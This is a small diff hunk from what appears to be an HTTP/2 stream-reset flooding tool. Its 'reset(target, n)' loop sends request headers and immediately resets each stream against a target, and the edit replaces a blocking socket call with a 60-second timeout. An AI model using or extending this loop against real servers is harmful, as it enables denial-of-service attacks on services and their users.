@@ -57,7 +57,7 @@ def reset(target, n):
                 conn.send_headers(sid, headers)
                 conn.reset_stream(sid)
                 sent += 1
-            s.setblocking(True)
+            s.settimeout(60)
             s.sendall(conn.data_to_send())
             s.setblocking(False)
             try:
